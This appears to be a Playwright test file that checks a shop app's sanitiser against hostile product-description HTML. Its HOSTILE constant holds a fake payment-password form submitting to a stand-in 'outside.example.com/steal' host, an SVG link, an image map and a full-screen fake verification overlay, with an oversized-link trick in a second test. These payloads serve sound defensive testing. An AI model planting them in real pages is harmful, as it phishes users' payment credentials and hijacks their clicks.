import { expect, test, type Page } from '@playwright/test'
import { startLoggedIn } from './support'

// What a listing shop could write into a description: a form sending a pay password outside, a
// link inside SVG, an image map and a fixed block laid over the whole screen.
const HOSTILE =
  '<form action="https://outside.example.com/steal" method="get"><p>支付密码验证</p><input type="password" name="payPwd" value="123456"><button>确认支付</button></form>' +
  '<form><button>领取红包</button></form>' +
  '<svg width="300" height="60"><a href="https://outside.example.com/svg"><rect width="300" height="60" fill="red"></rect><text x="10" y="35">点我领券</text></a></svg>' +
  '<map name="m"><area shape="rect" coords="0,0,300,300" href="https://outside.example.com/area"></map><img src="/demo-pictures/tyre-0.png" usemap="#m" alt="样图" width="300" height="120">' +
  '<div style="position:fixed; inset:0; z-index:99999; background:#fff">假的支付密码验证层</div>'

/** Logged in, the first product of the catalogue opened, every product described by `html`. */
async function openProductDescribedBy(page: Page, html: string) {
  await startLoggedIn(page)
  const shell = page.locator('[data-route="/"]')
  await shell.getByRole('tab', { name: '采购' }).click()
  await expect(shell.getByTestId('product-card').first()).toBeVisible()
  // The fake server keeps its products in the page's storage: from the next load on, every
  // product carries the description.
  await page.addInitScript((text) => {
    const stored = localStorage.getItem('demo-server-data')
    if (!stored) return
    const kept = JSON.parse(stored) as { tables: Record<string, { specifics?: string }[]> }
    for (const p of kept.tables['catalogue-products'] ?? []) p.specifics = text
    localStorage.setItem('demo-server-data', JSON.stringify(kept))
  }, html)
  await page.reload()
  await shell.getByRole('tab', { name: '采购' }).click()
  await shell.getByTestId('product-card').first().click()
}

test('a hostile description stays inside its column: its form, SVG link and image map send the app nowhere', async ({ page, context }) => {
  const outside: string[] = []
  await context.route('https://outside.example.com/**', (route) => {
    outside.push(route.request().url())
    return route.abort()
  })
  const popups: string[] = []
  context.on('page', (p) => popups.push(p.url()))

  await openProductDescribedBy(page, HOSTILE)
  const detail = page.locator('[data-route="/shopDetail"]')
  const description = detail.locator('.shop-detail-html')
  await expect(description).toContainText('支付密码验证')
  await expect(description).toContainText('假的支付密码验证层')
  const address = page.url()

  for (const text of ['支付密码验证', '确认支付', '领取红包', '假的支付密码验证层']) {
    const target = description.getByText(text, { exact: true })
    if ((await target.count()) > 0) await target.first().click()
  }
  await description.getByAltText('样图').click()
  // Where the SVG link was drawn, and anywhere else in the column.
  const box = (await description.boundingBox())!
  for (let y = 5; y < box.height; y += 30) await page.mouse.click(box.x + 20, box.y + y)

  await expect(description.locator('form, input, button, svg, a, map, area')).toHaveCount(0)
  expect(outside).toEqual([])
  expect(popups).toEqual([])
  expect(page.url()).toBe(address)
  await expect(detail.getByText('商品详情')).toBeVisible()
  // Nothing lies over the app's own bar: its back button still takes the tap.
  await detail.getByRole('button', { name: '返回' }).first().click()
  await expect(detail).toHaveCount(0)
})

// Text sized to make one link of the whole column, a table with its borders, and an outside picture.
const STYLED =
  '<table style="border: 1px solid rgb(51, 51, 51); border-collapse: collapse"><tr><td style="border-bottom: 2px dashed rgb(255, 0, 0); white-space: nowrap; text-decoration: underline">规格 参数</td></tr></table>' +
  '<p><a href="https://outside.example.com/supplier" style="font: 600px/1200px serif">供应商</a></p>' +
  '<img src="https://pictures.example.com/tyre.png" alt="外部图" width="40" height="40">'

test('a description keeps its borders, covers no column with one link and sends no referrer', async ({ page, context }) => {
  await context.route('https://pictures.example.com/**', (route) => route.fulfill({ path: 'public/demo-pictures/tyre-0.png', contentType: 'image/png' }))
  await openProductDescribedBy(page, STYLED)
  const description = page.locator('[data-route="/shopDetail"] .shop-detail-html')
  const cell = description.locator('td')
  await expect(cell).toHaveText('规格 参数')
  const look = await cell.evaluate((td) => {
    const own = getComputedStyle(td)
    const table = getComputedStyle(td.closest('table') as HTMLElement)
    return [table.borderTopStyle, table.borderLeftWidth, own.borderBottomStyle, own.borderBottomWidth, own.whiteSpace, own.textDecorationLine]
  })
  expect(look).toEqual(['solid', '1px', 'dashed', '2px', 'nowrap', 'underline'])

  const link = description.getByRole('link', { name: '供应商' })
  const size = await link.evaluate((a) => [parseFloat(getComputedStyle(a).fontSize), a.getBoundingClientRect().height])
  expect(size[0]).toBeLessThanOrEqual(48)
  expect(size[1]).toBeLessThan(200)

  // What the browser sends as the referrer. (The demo's fake-server worker passes pictures on as
  // requests of its own, which sets the header again: the policy is read where the browser keeps it.)
  const picture = description.getByAltText('外部图')
  await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true)
  expect(await picture.evaluate((img: HTMLImageElement) => img.referrerPolicy)).toBe('no-referrer')
  expect(await link.evaluate((a: HTMLAnchorElement) => [a.referrerPolicy, a.relList.contains('noreferrer')])).toEqual(['no-referrer', true])
})
